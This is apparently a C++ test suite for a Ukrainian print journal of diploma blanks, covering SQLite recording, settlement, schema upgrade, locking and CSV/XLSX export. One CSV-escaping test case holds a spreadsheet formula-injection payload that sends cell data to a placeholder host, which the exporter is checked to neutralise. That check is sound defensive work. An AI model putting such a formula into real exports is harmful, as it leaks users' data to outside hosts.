// The journal's record of a job, record first: sheets written as sent
// before they reach the printer, numbered and confirmed after, settled by
// the registrar when the program never learnt what became of them; one
// record per blank unless it names the one it prints again; an older
// journal brought up to date, read only without a write; a busy journal
// waited for; failures said in Ukrainian; and the exports kept safe.

#include "journal/journal_sql.h"
#include "journal/print_journal.h"
#include "full_disk.h"
#include "test_files.h"

#include <QDir>
#include <QFileInfo>
#include <QProcess>
#include <QRegularExpression>
#include <QSqlDatabase>
#include <QSqlError>
#include <QSqlQuery>
#include <QTemporaryDir>
#include <QThread>
#include <gtest/gtest.h>

#include <atomic>
#include <thread>

using namespace blanker;
using blanker::test::ReadAll;

namespace {

// Builds a journal job whose sheets all share one seria, one registration number and the given
// spread, with time, printer, layout and author fixed, so only the blanks tell jobs apart. Each
// blank string is split at its first colon: the part before is the graduate and everything after
// is the number. The sheet file follows the group, so the default group "КН-41" gives
// "/home/s/КН-41.xlsx". Two strings may carry the same number under different graduates, which one
// test relies on.
TJournalJob Job(const QStringList &blanks, TPart spread = pTitul, const QString &group = QStringLiteral("КН-41"))
{
    TJournalJob job;
    job.PrintedAt = QDateTime(QDate(2026, 6, 1), QTime(9, 0));
    job.Printer = QStringLiteral("Canon-LBP");
    job.Group = group;
    job.SheetFile = QStringLiteral("/home/s/%1.xlsx").arg(group);
    job.Layout = QStringLiteral("default.mkt");
    job.PrintedBy = QStringLiteral("secretary");
    // "Бойко Іван:000001": a graduate and the number of the blank.
    for (const QString &b : blanks)
        job.Sheets.append({b.section(u':', 0, 0), QStringLiteral("В24"), b.section(u':', 1), QStringLiteral("1/01"), spread});
    return job;
}

// Runs SQL on a file through a connection of its own; the first value of
// the last statement.
QVariant Sql(const QString &path, const QStringList &statements)
{
    // Stays null if the file cannot be opened. If a statement fails, the loop stops and the value
    // of the statement before it is returned.
    QVariant value;
    {
        // The connection gets a name of its own so it never replaces the default connection or the
        // journal's. The inner scope ends `db` and the query before `removeDatabase`, because Qt
        // warns about removing a connection that is still in use.
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("by-hand"));
        db.setDatabaseName(path);
        if (db.open()) {
            QSqlQuery q(db);
            for (const QString &s : statements) {
                if (!q.exec(s)) {
                    ADD_FAILURE() << s.toStdString() << ": " << q.lastError().text().toStdString();
                    break;
                }
                value = q.next() ? q.value(0) : QVariant();
            }
        }
        db.close();
    }
    QSqlDatabase::removeDatabase(QStringLiteral("by-hand"));
    return value;
}

// Each test gets a fresh temporary directory, removed with the fixture. `Path()` only names the
// journal file; nothing creates it until a journal is opened for writing.
class JournalRecordFirst : public ::testing::Test {
protected:
    QString Path() const { return Dir.filePath(QStringLiteral("print-journal.sqlite")); }
    QTemporaryDir Dir;
};

} // namespace

TEST_F(JournalRecordFirst, SheetsAreSentThenNumberedThenConfirmedOrWithdrawn)
{
    TPrintJournal journal(Path());
    ASSERT_TRUE(journal.Open()) << journal.Error().toStdString();
    TJournalJobRecorder first(journal, Job({QStringLiteral("Бойко Іван:000001"), QStringLiteral("Гнатюк Ірина:000002"),
                                            QStringLiteral("Дяченко Олег:000003")}));
    QString error;
    // Stopped after two sheets: only they are recorded, before anything goes.
    ASSERT_TRUE(first.Record(2, &error)) << error.toStdString();
    EXPECT_EQ(first.Recorded(), 2);
    QList<TJournalRecord> records = journal.Records();
    ASSERT_EQ(records.size(), 2);
    for (const TJournalRecord &r : records) {
        EXPECT_EQ(r.Status, TSheetStatus::Sent);
        // A job number of 0 means the print system has not numbered the job yet.
        EXPECT_EQ(r.JobNumber, 0);
    }
    // An unconfirmed sheet is a blank that may have been printed.
    const std::optional<TJournalRecord> sent = journal.LastPrinted(first.Job().Sheets[0]);
    ASSERT_TRUE(sent.has_value());
    EXPECT_EQ(sent->Status, TSheetStatus::Sent);
    EXPECT_TRUE(ReprintLine(*sent).endsWith(QStringLiteral("(невідомо, чи надруковано)")));
    TJournalTotals totals = journal.Totals();
    EXPECT_EQ(totals.Sheets, 2);
    // Both Sent sheets count in Sheets and also in Unsettled.
    EXPECT_EQ(totals.Unsettled, 2);

    // The print system's number is stored first, then Confirm turns every recorded sheet of the
    // job to Printed with that number.
    ASSERT_TRUE(first.Numbered(417, &error)) << error.toStdString();
    ASSERT_TRUE(first.Confirm(&error)) << error.toStdString();
    for (const TJournalRecord &r : journal.Records()) {
        EXPECT_EQ(r.Status, TSheetStatus::Printed);
        EXPECT_EQ(r.JobNumber, 417);
    }
    EXPECT_EQ(journal.Totals().Unsettled, 0);

    // A job the print system refused is taken back whole.
    TJournalJobRecorder refused(journal, Job({QStringLiteral("Дяченко Олег:000003")}));
    ASSERT_TRUE(refused.Record(1, &error));
    // Three records: two from the first job and one from this one. Its blank 000003 is not a
    // duplicate because the first job stopped before that sheet.
    EXPECT_EQ(journal.Records().size(), 3);
    ASSERT_TRUE(refused.Withdraw(&error)) << error.toStdString();
    EXPECT_EQ(journal.Records().size(), 2);
    EXPECT_FALSE(journal.LastPrinted(refused.Job().Sheets[0]).has_value());
    // Withdraw also removes the job's own row, so only the first job is left in `jobs`.
    EXPECT_EQ(Sql(Path(), {QStringLiteral("SELECT count(*) FROM jobs")}).toInt(), 1);
}

TEST_F(JournalRecordFirst, UnconfirmedSheetsAreSettledWithWhoAndWhen)
{
    // One way of settling, with what each unconfirmed sheet of the job should look like
    // afterwards.
    struct TCase {
        const char *what;
        TSettlement how;
        QString reason;
        TSheetStatus status;
        bool spoiled;
        // If true, LastPrinted still finds the settled sheet. A spoiled sheet and one not printed
        // both drop out.
        bool stillABlank; // asked about before it is printed again
    };
    const TCase cases[] = {
        {"printed", TSettlement::Printed, {}, TSheetStatus::Printed, false, true},
        {"spoiled", TSettlement::Spoiled, QStringLiteral("застряг у принтері"), TSheetStatus::Printed, true, false},
        {"not printed", TSettlement::NotPrinted, {}, TSheetStatus::NotPrinted, false, false},
    };
    const QDateTime when(QDate(2026, 6, 2), QTime(10, 15));
    for (const TCase &c : cases) {
        SCOPED_TRACE(c.what);
        QTemporaryDir dir;
        TPrintJournal journal(dir.filePath(QStringLiteral("j.sqlite")));
        ASSERT_TRUE(journal.Open());
        QString error;
        // A job recorded and confirmed in one step, so it is already Printed. Settling it as well
        // must leave it alone.
        ASSERT_TRUE(journal.RecordJob(Job({QStringLiteral("Антоненко Анна:000009")}), &error));
        qint64 jobId = 0;
        const TJournalJob job = Job({QStringLiteral("Бойко Іван:000001"), QStringLiteral("Гнатюк Ірина:000002")});
        // Two sheets left in Sent, the only ones the settlement may touch.
        ASSERT_TRUE(journal.RecordSent(job, &jobId, &error)) << error.toStdString();
        QList<qint64> all;
        for (const TJournalRecord &r : journal.Records())
            all << r.Id;
        // Only the unconfirmed ones change, whatever is chosen.
        ASSERT_TRUE(journal.Settle(all, c.how, c.reason, QStringLiteral("registrar"), when, &error)) << error.toStdString();
        const QList<TJournalRecord> records = journal.Records();
        ASSERT_EQ(records.size(), 3);
        for (const TJournalRecord &r : records) {
            SCOPED_TRACE(r.Sheet.Graduate.toStdString());
            // The earlier confirmed record: untouched, with no settler and no spoiled mark.
            if (r.JobId != jobId) {
                EXPECT_EQ(r.Status, TSheetStatus::Printed);
                EXPECT_TRUE(r.SettledBy.isEmpty());
                EXPECT_FALSE(r.Spoiled);
                continue;
            }
            EXPECT_EQ(r.Status, c.status);
            EXPECT_EQ(r.SettledBy, QStringLiteral("registrar"));
            EXPECT_EQ(r.SettledAt, when);
            EXPECT_EQ(r.Spoiled, c.spoiled);
            if (c.spoiled) {
                EXPECT_EQ(r.SpoiledReason, c.reason);
                EXPECT_EQ(r.SpoiledBy, QStringLiteral("registrar"));
            }
        }
        EXPECT_EQ(journal.LastPrinted(job.Sheets[0]).has_value(), c.stillABlank);
        const TJournalTotals totals = journal.Totals();
        EXPECT_EQ(totals.Unsettled, 0);
        // With three sheets, two of them settled: NotPrinted gives 2 not printed, and those two
        // leave Sheets, so 3 − 2 = 1. Printed or Spoiled keeps all 3.
        EXPECT_EQ(totals.NotPrinted, c.how == TSettlement::NotPrinted ? 2 : 0);
        EXPECT_EQ(totals.Sheets, c.how == TSettlement::NotPrinted ? 1 : 3);
        // Spoiled sheets stay Printed in status and count in Spoiled, here 2.
        EXPECT_EQ(totals.Spoiled, c.spoiled ? 2 : 0);
        // Once settled, a sheet is settled: a second answer changes nothing.
        ASSERT_TRUE(journal.Settle(all, TSettlement::Printed, {}, QStringLiteral("other"), when.addDays(1), &error));
        for (const TJournalRecord &r : journal.Records()) {
            if (r.JobId == jobId) {
                EXPECT_EQ(r.SettledBy, QStringLiteral("registrar"));
            }
        }
    }
    // A spoiled sheet needs its reason.
    TPrintJournal journal(Path());
    ASSERT_TRUE(journal.Open());
    QString error;
    // The journal at this path is new and empty, so the refusal shows the reason is checked
    // whatever the ids. A reason of spaces only counts as none.
    EXPECT_FALSE(journal.Settle({1}, TSettlement::Spoiled, QStringLiteral("  "), QStringLiteral("registrar"), when, &error));
    EXPECT_TRUE(error.contains(QStringLiteral("з причиною"))) << error.toStdString();
}

TEST_F(JournalRecordFirst, ABlankIsRecordedOnceUnlessTheRecordNamesTheOneItPrintsAgain)
{
    TPrintJournal journal(Path());
    ASSERT_TRUE(journal.Open());
    QString error;
    ASSERT_TRUE(journal.RecordJob(Job({QStringLiteral("Бойко Іван:000001")}), &error));
    const TJournalRecord first = journal.Records().first();

    // Another copy that did not ask (or asked before the first was written):
    // refused, the earlier print named, nothing of the job written.
    qint64 jobId = 0;
    // The job's first sheet is new and its second repeats a blank. Since the whole job is refused,
    // the new blank 000005 is not written either.
    EXPECT_FALSE(journal.RecordSent(Job({QStringLiteral("Гнатюк Ірина:000005"), QStringLiteral("Бойко Іван:000001")}),
                                    &jobId, &error));
    // The message names the blank with its spread ("титул") and the record already holding it.
    EXPECT_TRUE(error.contains(QStringLiteral("бланк В24 000001 (титул) уже записано в журнал — Бойко Іван (В24 000001)")))
        << error.toStdString();
    EXPECT_EQ(journal.Records().size(), 1);
    // The other spread of the same blank is a sheet of its own.
    EXPECT_TRUE(journal.RecordJob(Job({QStringLiteral("Бойко Іван:000001")}, pBack), &error)) << error.toStdString();

    // Printed again on purpose: the record names the one it prints again.
    TJournalJob again = Job({QStringLiteral("Бойко Іван:000001")});
    // A reprint names the id of the record it prints again.
    again.Sheets[0].Replaces = first.Id;
    ASSERT_TRUE(journal.RecordJob(again, &error)) << error.toStdString();
    // Records lists the newest first, so `first()` is the record just written.
    const TJournalRecord second = journal.Records().first();
    EXPECT_EQ(second.Sheet.Replaces, first.Id);
    // LastPrinted now gives the reprint, not the original.
    EXPECT_EQ(journal.LastPrinted(again.Sheets[0])->Id, second.Id);
    // Two copies that both print the same blank again: the second is refused.
    EXPECT_FALSE(journal.RecordJob(again, &error));
    EXPECT_TRUE(error.contains(QStringLiteral("уже записано"))) << error.toStdString();

    // One job with a blank twice: refused before anything is written.
    EXPECT_FALSE(journal.RecordJob(Job({QStringLiteral("Коваль Ольга:000007"), QStringLiteral("Лук'ян Петро:000007")}),
                                   &error));
    EXPECT_TRUE(error.contains(QStringLiteral("двічі в одному завданні — «Коваль Ольга» і «Лук'ян Петро»")))
        << error.toStdString();

    // The second print spoiled makes room for a third, which prints the
    // first again; the second's mark cannot come off while the third lives.
    ASSERT_TRUE(journal.MarkSpoiled({second.Id}, QStringLiteral("зсув"), QStringLiteral("registrar"),
                                    QDateTime::currentDateTime(), &error));
    TJournalJob third = Job({QStringLiteral("Бойко Іван:000001")});
    third.Sheets[0].Replaces = journal.LastPrinted(third.Sheets[0])->Id;
    EXPECT_EQ(third.Sheets[0].Replaces, first.Id);
    ASSERT_TRUE(journal.RecordJob(third, &error)) << error.toStdString();
    // Unmarking the second would leave the blank with two live prints, the second and the third,
    // so it is refused.
    EXPECT_FALSE(journal.Unmark({second.Id}, &error));
    EXPECT_TRUE(error.contains(QStringLiteral("уже надруковано знову"))) << error.toStdString();
    int spoiled = 0;
    for (const TJournalRecord &r : journal.Records())
        spoiled += r.Spoiled ? 1 : 0;
    // Only the second print carries the spoiled mark after the refused unmark.
    EXPECT_EQ(spoiled, 1);
}

TEST_F(JournalRecordFirst, AnOlderJournalIsBroughtUpToDateOnceAndReadAsItIsWhenReadOnly)
{
    // A journal of the first version, with a blank printed twice.
    Sql(Path(), {
        QStringLiteral("CREATE TABLE jobs (id INTEGER PRIMARY KEY, printed_at TEXT NOT NULL, printer TEXT NOT NULL,"
                       " job_number INTEGER, sheet_file TEXT NOT NULL, sheet_sha256 TEXT NOT NULL, grp TEXT NOT NULL,"
                       " layout TEXT NOT NULL, with_blank INTEGER NOT NULL, printed_by TEXT NOT NULL)"),
        QStringLiteral("CREATE TABLE sheets (id INTEGER PRIMARY KEY, job_id INTEGER NOT NULL REFERENCES jobs(id),"
                       " position INTEGER NOT NULL, graduate TEXT NOT NULL, graduate_key TEXT NOT NULL, seria TEXT NOT NULL,"
                       " number TEXT NOT NULL, reg_number TEXT NOT NULL, spread TEXT NOT NULL, spoiled_reason TEXT,"
                       " spoiled_by TEXT, spoiled_at TEXT)"),
        QStringLiteral("INSERT INTO jobs VALUES (1, '2025-05-01T10:00:00+03:00', 'Canon', 7, '/s/КН-41.xlsx', '', 'КН-41',"
                       " 'default.mkt', 0, 'secretary')"),
        QStringLiteral("INSERT INTO jobs VALUES (2, '2025-05-02T10:00:00+03:00', 'Canon', 8, '/s/КН-41.xlsx', '', 'КН-41',"
                       " 'default.mkt', 0, 'secretary')"),
        QStringLiteral("INSERT INTO sheets VALUES (1, 1, 1, 'Бойко Іван', 'бойко іван', 'В24', '000001', '1/01', 'title',"
                       " NULL, NULL, NULL)"),
        QStringLiteral("INSERT INTO sheets VALUES (2, 1, 2, 'Гнатюк Ірина', 'гнатюк ірина', 'В24', '000002', '1/02',"
                       " 'title', 'зсув', 'registrar', '2025-05-01T11:00:00+03:00')"),
        QStringLiteral("INSERT INTO sheets VALUES (3, 2, 1, 'Бойко Іван', 'бойко іван', 'В24', '000001', '1/01', 'title',"
                       " NULL, NULL, NULL)"),
        QStringLiteral("PRAGMA application_id=%1").arg(0x426c6e6b),
        QStringLiteral("PRAGMA user_version=1"),
    });
    // A byte snapshot, to prove the read-only open leaves the file exactly as it was.
    const QByteArray before = ReadAll(Path());
    {
        // Read only: read as it is, the file untouched.
        TPrintJournal reader(Path());
        ASSERT_TRUE(reader.OpenReadOnly()) << reader.Error().toStdString();
        const QList<TJournalRecord> records = reader.Records();
        ASSERT_EQ(records.size(), 3);
        for (const TJournalRecord &r : records)
            EXPECT_EQ(r.Status, TSheetStatus::Printed);
        EXPECT_EQ(reader.Totals().Spoiled, 1);
        // Of the blank's two prints, the later (id 3) is the one LastPrinted gives, even on the
        // old layout.
        EXPECT_EQ(reader.LastPrinted(TJournalSheet{QStringLiteral("Бойко Іван"), QStringLiteral("В24"),
                                                   QStringLiteral("000001"), {}, pTitul})
                      ->Id,
                  3);
    }
    EXPECT_EQ(ReadAll(Path()), before);
    // The version stamp is still 1, so nothing was upgraded behind the read-only open.
    EXPECT_EQ(Sql(Path(), {QStringLiteral("PRAGMA user_version")}).toInt(), 1);
    {
        TPrintJournal journal(Path());
        ASSERT_TRUE(journal.Open()) << journal.Error().toStdString();
        // KeptAside is empty: the upgrade keeps every old row. The blank printed twice is settled
        // by linking the two, as the checks below show.
        EXPECT_TRUE(journal.KeptAside().isEmpty());
    }
    EXPECT_EQ(Sql(Path(), {QStringLiteral("PRAGMA user_version")}).toInt(), kJournalSchemaVersion);
    // The upgraded file passes SQLite's own integrity check.
    EXPECT_EQ(Sql(Path(), {QStringLiteral("PRAGMA integrity_check")}).toString(), QStringLiteral("ok"));
    // The second print of the blank names the first; the rest kept as it was.
    TPrintJournal journal(Path());
    ASSERT_TRUE(journal.Open());
    const QList<TJournalRecord> records = journal.Records();
    ASSERT_EQ(records.size(), 3);
    // Newest first: the record with id 3 now names id 1 as the one it prints again. Id 2 is still
    // spoiled with no link, and id 1 keeps job number 7 and its author.
    EXPECT_EQ(records[0].Sheet.Replaces, 1);
    EXPECT_EQ(records[1].Sheet.Replaces, 0);
    EXPECT_EQ(records[2].Sheet.Replaces, 0);
    EXPECT_TRUE(records[1].Spoiled);
    EXPECT_EQ(records[2].JobNumber, 7);
    EXPECT_EQ(records[0].PrintedBy, QStringLiteral("secretary"));
    // And the rule of one record per blank holds from now on.
    QString error;
    // A new record of blank 000001 is refused, because its last print (id 3) is taken and a new
    // record does not name it.
    EXPECT_FALSE(journal.RecordJob(Job({QStringLiteral("Бойко Іван:000001")}), &error));
}

TEST_F(JournalRecordFirst, ReadingOnlyNeverWrites)
{
    {
        // A journal not begun: read as empty, and not made.
        TPrintJournal reader(Path());
        ASSERT_TRUE(reader.OpenReadOnly()) << reader.Error().toStdString();
        EXPECT_FALSE(reader.Exists());
        EXPECT_TRUE(reader.Records().isEmpty());
        EXPECT_EQ(reader.Totals().Sheets, 0);
        QString error;
        // A write through a read-only journal fails with a message saying it is read only ("лише
        // для читання").
        EXPECT_FALSE(reader.RecordJob(Job({QStringLiteral("Бойко Іван:000001")}), &error));
        EXPECT_TRUE(error.contains(QStringLiteral("лише для читання"))) << error.toStdString();
    }
    // Reading did not create the file.
    EXPECT_FALSE(QFileInfo::exists(Path()));
    {
        TPrintJournal journal(Path());
        ASSERT_TRUE(journal.Open());
        QString error;
        ASSERT_TRUE(journal.RecordJob(Job({QStringLiteral("Бойко Іван:000001")}), &error));
    }
    const QByteArray before = ReadAll(Path());
    TPrintJournal reader(Path());
    ASSERT_TRUE(reader.OpenReadOnly());
    EXPECT_TRUE(reader.Exists());
    EXPECT_EQ(reader.Records().size(), 1);
    QString error;
    // Marking is refused as well, and the bytes below show nothing reached the file.
    EXPECT_FALSE(reader.MarkSpoiled({1}, QStringLiteral("зсув"), QStringLiteral("r"), QDateTime::currentDateTime(), &error));
    EXPECT_EQ(ReadAll(Path()), before);
}

TEST_F(JournalRecordFirst, ABusyJournalIsWaitedForAsLongAsTheWaiterWants)
{
    {
        // The journal is created before the other thread locks it, so the file and its tables
        // already exist.
        TPrintJournal journal(Path());
        ASSERT_TRUE(journal.Open());
    }
    // Another copy holds the write lock for a while, on a thread of its own.
    std::atomic<bool> locked = false;
    std::atomic<bool> release = false;
    // Qt database connections belong to the thread that makes them, so the other copy builds its
    // own connection inside its thread and removes it there.
    std::thread other([&] {
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("other-copy"));
            db.setDatabaseName(Path());
            if (db.open()) {
                QSqlQuery q(db);
                // BEGIN IMMEDIATE takes SQLite's write lock at once and holds it until COMMIT,
                // which runs only once `release` is set.
                q.exec(QStringLiteral("BEGIN IMMEDIATE"));
                locked = true;
                while (!release)
                    QThread::msleep(10);
                q.exec(QStringLiteral("COMMIT"));
            }
            db.close();
        }
        QSqlDatabase::removeDatabase(QStringLiteral("other-copy"));
    });
    // The journal is not touched until the lock is really held, so the busy path is certain to be
    // taken.
    while (!locked)
        QThread::msleep(5);
    TPrintJournal journal(Path());
    ASSERT_TRUE(journal.Open(100)); // opening and reading need no lock
    QList<int> asked;
    // Given up after the third question: nothing written, and said why.
    journal.WhileBusy = [&](int waitedMs) {
        asked << waitedMs;
        return asked.size() < 3;
    };
    QString error;
    EXPECT_FALSE(journal.RecordJob(Job({QStringLiteral("Бойко Іван:000001")}), &error));
    EXPECT_TRUE(error.contains(QStringLiteral("зайнятий іншою копією програми"))) << error.toStdString();
    ASSERT_EQ(asked.size(), 3);
    // The waits only grow, and by the third question at least 400 ms have passed.
    EXPECT_TRUE(std::is_sorted(asked.begin(), asked.end()));
    EXPECT_GE(asked.last(), 400); // a quarter of a second each, or near it
    // Waited for until the other copy is done: then written.
    asked.clear();
    // On its second question this callback lets the other copy commit, and it always keeps
    // waiting, so the write goes through once the lock is free.
    journal.WhileBusy = [&](int waitedMs) {
        asked << waitedMs;
        if (asked.size() == 2)
            release = true;
        return true;
    };
    EXPECT_TRUE(journal.RecordJob(Job({QStringLiteral("Бойко Іван:000001")}), &error)) << error.toStdString();
    EXPECT_GE(asked.size(), 2);
    // The thread is joined so its connection is gone before the test ends.
    other.join();
    EXPECT_EQ(journal.Records().size(), 1);
}

TEST_F(JournalRecordFirst, FailuresAreSaidInUkrainianWithoutSqlitesWords)
{
    // Every answer of SQLite the journal tells apart, and one it does not.
    const int codes[] = {0, 1, 3, 5, 6, 8, 10, 11, 13, 14, 19, 23, 26, 21, 1034};
    const QRegularExpression latin(QStringLiteral("[A-Za-z]"));
    for (const int code : codes) {
        // The driver and database texts are English on purpose. The message must contain no Latin
        // letter at all, so none of SQLite's words may leak through.
        const QSqlError e(QStringLiteral("driver says"), QStringLiteral("database is locked or disk I/O error"),
                          QSqlError::StatementError, code ? QString::number(code) : QString());
        const QString text = journal::FaultText(e);
        EXPECT_FALSE(text.isEmpty()) << code;
        EXPECT_FALSE(text.contains(latin)) << code << ": " << text.toStdString();
    }

    // A journal on a full disk: nothing recorded, and said so.
    test::TFullDisk disk;
    // When no full disk can be had here, the rest of the test is skipped with the reason it gives.
    if (!disk.mounted())
        GTEST_SKIP() << disk.why().toStdString();
    {
        TPrintJournal journal(Path());
        ASSERT_TRUE(journal.Open());
        QString error;
        ASSERT_TRUE(journal.RecordJob(Job({QStringLiteral("Бойко Іван:000001")}), &error));
    }
    // The journal, holding one record, is copied onto the full disk.
    ASSERT_TRUE(disk.put(QStringLiteral("print-journal.sqlite"), ReadAll(Path())));
    TPrintJournal journal(disk.path() + QStringLiteral("print-journal.sqlite"));
    // Opening may already fail for want of space. Then only the opening error is checked, and it
    // must not carry the English word "disk".
    if (journal.Open()) {
        QStringList names;
        // 2000 sheets, enough to run out of space. Numbers are zero-padded to six digits from i +
        // 100, so i = 0 gives "Випускник 0:000100".
        for (int i = 0; i < 2000; ++i)
            names << QStringLiteral("Випускник %1:%2").arg(i).arg(i + 100, 6, 10, QLatin1Char('0'));
        qint64 jobId = 0;
        QString error;
        EXPECT_FALSE(journal.RecordSent(Job(names), &jobId, &error));
        EXPECT_TRUE(error.startsWith(QStringLiteral("Не вдалося записати аркуші до журналу друку:"))) << error.toStdString();
        EXPECT_FALSE(error.contains(latin)) << error.toStdString();
        // Still the one record copied in: nothing of the failed job was kept.
        EXPECT_EQ(journal.Records().size(), 1);
    } else {
        EXPECT_FALSE(journal.Error().contains(QStringLiteral("disk"))) << journal.Error().toStdString();
    }
}

TEST(JournalExport, CsvFieldsStayTextAndWhole)
{
    struct TCase {
        QString value, field;
    };
    // A field starting with =, +, -, @, a tab or a carriage return gets a leading apostrophe so a
    // spreadsheet reads it as text. A field holding a quote, comma, newline or carriage return is
    // wrapped in quotes with inner quotes doubled. "\r=1" needs both: the apostrophe for its first
    // character and quotes for the carriage return.
    const TCase cases[] = {
        {QStringLiteral("Бойко Іван"), QStringLiteral("Бойко Іван")},
        {QStringLiteral(""), QStringLiteral("")},
        {QStringLiteral("=HYPERLINK(\"http://x/?\"&A1,\"клік\")"), QStringLiteral("\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"клік\"\")\"")},
        {QStringLiteral("+380501234567"), QStringLiteral("'+380501234567")},
        {QStringLiteral("-1+1"), QStringLiteral("'-1+1")},
        {QStringLiteral("@SUM(A1)"), QStringLiteral("'@SUM(A1)")},
        {QStringLiteral("\tКН-41"), QStringLiteral("'\tКН-41")},
        {QStringLiteral("\r=1"), QStringLiteral("\"'\r=1\"")},
        {QStringLiteral("Бойко, Іван"), QStringLiteral("\"Бойко, Іван\"")},
        {QStringLiteral("рядок\nдругий"), QStringLiteral("\"рядок\nдругий\"")},
        {QStringLiteral("КН-41 = 1"), QStringLiteral("КН-41 = 1")}, // only the first character counts
        {QStringLiteral("Лук'ян \"Пет\""), QStringLiteral("\"Лук'ян \"\"Пет\"\"\"")},
    };
    for (const TCase &c : cases)
        EXPECT_EQ(CsvField(c.value), c.field) << c.value.toStdString();
    // The format comes from the extension regardless of case. Any other extension, or none, gives
    // an empty string.
    EXPECT_EQ(ExportFormatOf(QStringLiteral("a/Журнал.XLSX")), QStringLiteral("xlsx"));
    EXPECT_EQ(ExportFormatOf(QStringLiteral("журнал.csv")), QStringLiteral("csv"));
    EXPECT_EQ(ExportFormatOf(QStringLiteral("журнал.xls")), QString());
    EXPECT_EQ(ExportFormatOf(QStringLiteral("журнал")), QString());
}

TEST(JournalExport, AReadFailureIsAnErrorAndLeavesNoFile)
{
    QTemporaryDir dir;
    // The source hands over one record and then fails. The exporters must pass its error on word
    // for word and delete whatever they had begun writing.
    const TRecordSource failing = [](const TRecordVisitor &visit, QString *error) {
        TJournalRecord r;
        r.Sheet.Graduate = QStringLiteral("Бойко Іван");
        visit(r);
        *error = QStringLiteral("Не вдалося прочитати журнал друку: журнал пошкоджено.");
        return false;
    };
    for (const bool xlsx : {false, true}) {
        SCOPED_TRACE(xlsx);
        const QString path = dir.filePath(xlsx ? QStringLiteral("j.xlsx") : QStringLiteral("j.csv"));
        QString error;
        EXPECT_FALSE(xlsx ? ExportJournalXlsx(failing, QStringLiteral("усі записи"), path, &error)
                          : ExportJournalCsv(failing, path, &error));
        EXPECT_EQ(error, QStringLiteral("Не вдалося прочитати журнал друку: журнал пошкоджено."));
        EXPECT_FALSE(QFileInfo::exists(path));
    }
}

TEST(JournalExport, ATextTooLongForACellIsCutAndSaid)
{
    QTemporaryDir dir;
    TJournalRecord r;
    r.PrintedAt = QDateTime(QDate(2026, 6, 1), QTime(9, 0));
    r.Group = QStringLiteral("КН-41");
    // 40,000 characters, more than the 32,767 a spreadsheet cell can hold.
    r.Sheet.Graduate = QStringLiteral("Бойко").repeated(8000); // 40,000 characters
    r.Sheet.Number = QStringLiteral("000001");
    const QString path = dir.filePath(QStringLiteral("j.xlsx"));
    QString error;
    TExportResult done;
    ASSERT_TRUE(ExportJournalXlsx(RecordsOf(QList<TJournalRecord>{r}), QStringLiteral("усі записи"), path, &error, &done))
        << error.toStdString();
    EXPECT_EQ(done.Rows, 1);
    ASSERT_EQ(done.Cut.size(), 1);
    // The cut is reported by sheet row and column name. The record's row is 5 and the graduate's
    // column is the fourth, as the script below reads it.
    EXPECT_EQ(done.Cut[0], QStringLiteral("рядок 5, Випускник"));
    // The cell holds the longest text a cell may, ending with "…".
    QProcess py;
    // Python with openpyxl reads that cell back and prints its length, its first five characters
    // and whether its last is the ellipsis.
    py.start(QStringLiteral("/usr/bin/python3"),
             {QStringLiteral("-c"), QStringLiteral("import sys, openpyxl\n"
                                                   "ws = openpyxl.load_workbook(sys.argv[1]).worksheets[0]\n"
                                                   "v = ws.cell(row=5, column=4).value\n"
                                                   "print(len(v), v[:5], v[-1] == '\\u2026')\n"),
              path});
    ASSERT_TRUE(py.waitForFinished(60000));
    // 32767 means the ellipsis is counted inside the limit, not added after it.
    EXPECT_EQ(QString::fromUtf8(py.readAllStandardOutput()).trimmed(), QStringLiteral("32767 Бойко True"))
        << py.readAllStandardError().toStdString();
}
